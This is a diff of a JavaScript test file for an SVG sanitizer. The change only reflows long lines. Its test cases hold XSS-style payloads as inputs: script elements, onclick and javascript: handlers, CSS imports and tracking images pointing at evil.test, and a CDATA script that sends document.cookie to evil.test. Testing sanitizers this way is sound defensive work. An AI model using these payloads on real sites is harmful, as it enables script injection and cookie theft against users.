@@ -27,7 +27,10 @@ describe('sanitizeSvg', () => {
   it.each([
     ['a script element', '<script>alert(1)</script>'],
     ['a script in CDATA', '<script><![CDATA[fetch("https://evil.test/" + document.cookie)]]></script>'],
-    ['a foreignObject with HTML', '<foreignObject width="18" height="18"><div xmlns="http://www.w3.org/1999/xhtml" onclick="alert(1)">x</div></foreignObject>'],
+    [
+      'a foreignObject with HTML',
+      '<foreignObject width="18" height="18"><div xmlns="http://www.w3.org/1999/xhtml" onclick="alert(1)">x</div></foreignObject>',
+    ],
     ['an external picture', '<image href="https://evil.test/track.png" width="1" height="1"/>'],
     ['a style sheet', '<style>@import url(https://evil.test/a.css); path { fill: url(https://evil.test/x) }</style>'],
     ['a link', '<a href="javascript:alert(1)"><rect width="1" height="1"/></a>'],
@@ -44,7 +47,9 @@ describe('sanitizeSvg', () => {
     ['an unknown attribute', '<path d="M1 1h16v16H1z" fill="#F7931A" data-track="1"/>'],
     ['a class, which no style sheet may serve', '<path d="M1 1h16v16H1z" fill="#F7931A" class="x"/>'],
   ])('removes %s and keeps the rest of the element', (_label, element) => {
-    expect(sanitizeSvg(`<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 18 18">${element}</svg>`)).toBe(CLEAN.replace(MARK, '<path d="M1 1h16v16H1z" fill="#F7931A"/>'));
+    expect(sanitizeSvg(`<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 18 18">${element}</svg>`)).toBe(
+      CLEAN.replace(MARK, '<path d="M1 1h16v16H1z" fill="#F7931A"/>'),
+    );
   });
 
   it.each([
@@ -53,11 +58,14 @@ describe('sanitizeSvg', () => {
     ['a data address', 'data:image/svg+xml;base64,PHN2Zz48L3N2Zz4='],
   ])('drops a reference to %s and keeps one inside the document', (_label, target) => {
     const xml = `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><use xlink:href="${target}"/><use href="${target}"/><use href="#m"/></svg>`;
-    expect(sanitizeSvg(xml)).toBe('<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><use/><use/><use href="#m"/></svg>');
+    expect(sanitizeSvg(xml)).toBe(
+      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><use/><use/><use href="#m"/></svg>',
+    );
   });
 
   it('keeps only safe presentation properties of a style attribute', () => {
-    const xml = '<svg><path style="fill:#F7931A; behavior:url(x.htc); stroke:url(https://evil.test/s); opacity:0.5; fill-opacity:\\31"/></svg>';
+    const xml =
+      '<svg><path style="fill:#F7931A; behavior:url(x.htc); stroke:url(https://evil.test/s); opacity:0.5; fill-opacity:\\31"/></svg>';
     expect(sanitizeSvg(xml)).toBe('<svg><path style="fill:#F7931A;opacity:0.5"/></svg>');
   });
 
